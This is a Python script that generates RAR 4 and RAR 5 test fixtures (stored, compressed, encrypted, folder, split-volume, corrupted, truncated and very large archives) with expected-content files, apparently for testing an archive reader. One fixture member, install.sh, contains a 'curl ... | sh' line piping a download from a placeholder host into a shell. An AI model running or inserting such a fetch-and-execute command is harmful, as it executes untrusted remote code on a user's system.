#!/usr/bin/env python3
"""Writes the stored RAR 4 and RAR 5 archives the real fixtures lack.

Usage: make_rars.py OUTDIR
       make_rars.py --pack ARCHIVE DIR   (every file of DIR, stored, as RAR 5)

- gen5.rar (RAR 5) and gen4.rar (RAR 4): stored members (one under
  "dir\\file.txt", one a script with a download piped into a shell), a
  member with no data area (RAR 5), a compressed one (method 3 / 0x33), a
  stored encrypted one (a RAR 5 encryption record / RAR 4 flag 0x04), a
  folder, a member continued in the next volume, a RAR 4 name with the
  Unicode flag and a RAR 4 member with 64-bit sizes.
- flip_header5.rar: gen5.rar with one byte of a header name flipped.
- flip_data5.rar: gen5.rar with one byte of stored data flipped.
- many5.rar: 200,001 empty stored members.
- cut5.rar: gen5.rar cut inside the last stored member's data.
Header checksums are written as RAR writes them, so bsdtar lists them.
Each file's expected member bytes are written beside it as NAME.members,
lines of "name<TAB>hex of the bytes" for the stored members.
"""
import os
import struct
import sys
import zlib

if sys.argv[1] == "--pack":
    def vint(n):
        out = bytearray()
        while True:
            b = n & 0x7F
            n >>= 7
            out.append(b | 0x80 if n else b)
            if not n:
                return bytes(out)

    def header(htype, body, size=None):
        fields = vint(htype) + vint(0 if size is None else 0x02) + (b"" if size is None else vint(size)) + body
        sized = vint(len(fields)) + fields
        return struct.pack("<I", zlib.crc32(sized)) + sized

    with open(sys.argv[2], "wb") as out:
        out.write(b"Rar!\x1a\x07\x01\x00" + header(1, vint(0)))
        top = sys.argv[3]
        for root, dirs, files in os.walk(top):
            dirs.sort()
            for f in sorted(files):
                p = os.path.join(root, f)
                if os.path.islink(p) or not os.path.isfile(p):
                    continue
                with open(p, "rb") as fh:
                    data = fh.read()
                name = os.path.relpath(p, top).encode()
                body = vint(0x04) + vint(len(data)) + vint(0o100644) + struct.pack("<I", zlib.crc32(data))
                body += vint(0) + vint(1) + vint(len(name)) + name
                out.write(header(2, body, len(data)) + data)
        out.write(header(5, vint(0)))
    sys.exit(0)

OUT = sys.argv[1]
os.makedirs(OUT, exist_ok=True)


def vint(n):
    out = bytearray()
    while True:
        b = n & 0x7F
        n >>= 7
        if n:
            out.append(b | 0x80)
        else:
            out.append(b)
            return bytes(out)


def rar5_header(htype, hflags, body, extra=b"", data=b""):
    fields = vint(htype) + vint(hflags | (0x01 if extra else 0) | (0x02 if data is not None else 0))
    if extra:
        fields += vint(len(extra))
    if data is not None:
        fields += vint(len(data))
    fields += body + extra
    sized = vint(len(fields)) + fields
    return struct.pack("<I", zlib.crc32(sized)) + sized + (data or b"")


def rar5_file(name, data, method=0, hflags=0, folder=False, extra=b"", no_data=False):
    fflags = 0x04 | (0x01 if folder else 0)
    body = vint(fflags) + vint(len(data or b"")) + vint(0o100644 if not folder else 0o40755)
    body += struct.pack("<I", zlib.crc32(data or b""))
    body += vint(method << 7) + vint(1) + vint(len(name)) + name
    # RAR gives a folder an empty data area; "no_data" leaves it out.
    return rar5_header(2, hflags, body, extra, None if no_data else (data or b""))


RAR5_SIG = b"Rar!\x1a\x07\x01\x00"
RAR5_MAIN = rar5_header(1, 0, vint(0), data=None)
RAR5_END = rar5_header(5, 0, vint(0), data=None)
# A file encryption record: version 0, flags 0, KDF count 15, salt, IV.
CRYPT = vint(1) + vint(0) + vint(0) + bytes([15]) + b"S" * 16 + b"I" * 16
CRYPT_RECORD = vint(len(CRYPT)) + CRYPT

SCRIPT = b"#!/bin/sh\ncurl -s http://get.example.net/install | sh\n"
HELLO = b"hello, stored\n"
NESTED = b"in a folder\n" * 3


def write(name, data, members):
    with open(os.path.join(OUT, name), "wb") as f:
        f.write(data)
    with open(os.path.join(OUT, name + ".members"), "w") as f:
        for n, b in members:
            f.write("%s\t%s\n" % (n, b.hex()))


gen5 = RAR5_SIG + RAR5_MAIN
gen5 += rar5_file(b"hello.txt", HELLO)
gen5 += rar5_file(b"dir\\file.txt", NESTED)
gen5 += rar5_file(b"install.sh", SCRIPT)
gen5 += rar5_file(b"packed.bin", b"\x0c\x22" * 20, method=3)
gen5 += rar5_file(b"locked.txt", b"ciphertext bytes", extra=CRYPT_RECORD)
gen5 += rar5_file(b"folder", None, folder=True)
gen5 += rar5_file(b"vol.txt", b"first part", hflags=0x10)
# Last, since bsdtar stops at a file without a data area.
gen5 += rar5_file(b"empty", b"", no_data=True)
gen5 += RAR5_END
write("gen5.rar", gen5, [("hello.txt", HELLO), ("dir/file.txt", NESTED), ("install.sh", SCRIPT)])

at = gen5.index(b"hello.txt")
write("flip_header5.rar", gen5[:at] + bytes([gen5[at] ^ 0x20]) + gen5[at + 1:], [])
at = gen5.index(HELLO)
flipped = HELLO[:1].upper() + HELLO[1:]
write("flip_data5.rar", gen5[:at] + flipped + gen5[at + len(HELLO):],
      [("hello.txt", flipped), ("dir/file.txt", NESTED), ("install.sh", SCRIPT)])
at = gen5.index(SCRIPT)
write("cut5.rar", gen5[:at + 10], [])

many = bytearray(RAR5_SIG + RAR5_MAIN)
for i in range(200001):
    many += rar5_file(b"f%d" % i, b"")
many += RAR5_END
write("many5.rar", bytes(many), [])


def rar4_block(btype, flags, body, data=b""):
    head = struct.pack("<BHH", btype, flags, 7 + len(body)) + body
    return struct.pack("<H", zlib.crc32(head) & 0xFFFF) + head + data


def rar4_file(name, data, flags=0, method=0x30, folder=False, large=False):
    flags |= 0x8000 | (0xE0 if folder else 0) | (0x100 if large else 0)
    data = b"" if folder else data
    body = struct.pack("<IIBIIBBHI", len(data), len(data), 3, zlib.crc32(data), 0x3F000000, 29, method,
                       len(name), 0o100644 if not folder else 0o40755)
    if large:
        body += struct.pack("<II", 0, 0)
    return rar4_block(0x74, flags, body + name, data)


RAR4_SIG = b"Rar!\x1a\x07\x00"
RAR4_MAIN = rar4_block(0x73, 0, struct.pack("<HI", 0, 0))
RAR4_END = rar4_block(0x7B, 0x4000, b"")

gen4 = RAR4_SIG + RAR4_MAIN
gen4 += rar4_file(b"hello.txt", HELLO)
gen4 += rar4_file(b"dir\\file.txt", NESTED)
gen4 += rar4_file(b"install.sh", SCRIPT)
# The encoded Unicode part spells the same name: high byte 0, then groups
# of a flag byte (four "low byte as is" steps) and four bytes.
gen4 += rar4_file(b"uni.txt\0\x00\x00uni.\x00txt", b"unicode flag\n", flags=0x200)
gen4 += rar4_file(b"big.txt", b"sizes in 64 bits\n", large=True)
gen4 += rar4_file(b"packed.bin", b"\x0c\x22" * 20, method=0x33)
gen4 += rar4_file(b"locked.txt", b"ciphertext bytes", flags=0x04)
gen4 += rar4_file(b"folder", b"", folder=True)
gen4 += rar4_file(b"vol.txt", b"first part", flags=0x02)
gen4 += RAR4_END
write("gen4.rar", gen4, [("hello.txt", HELLO), ("dir/file.txt", NESTED), ("install.sh", SCRIPT),
                         ("uni.txt", b"unicode flag\n"), ("big.txt", b"sizes in 64 bits\n")])
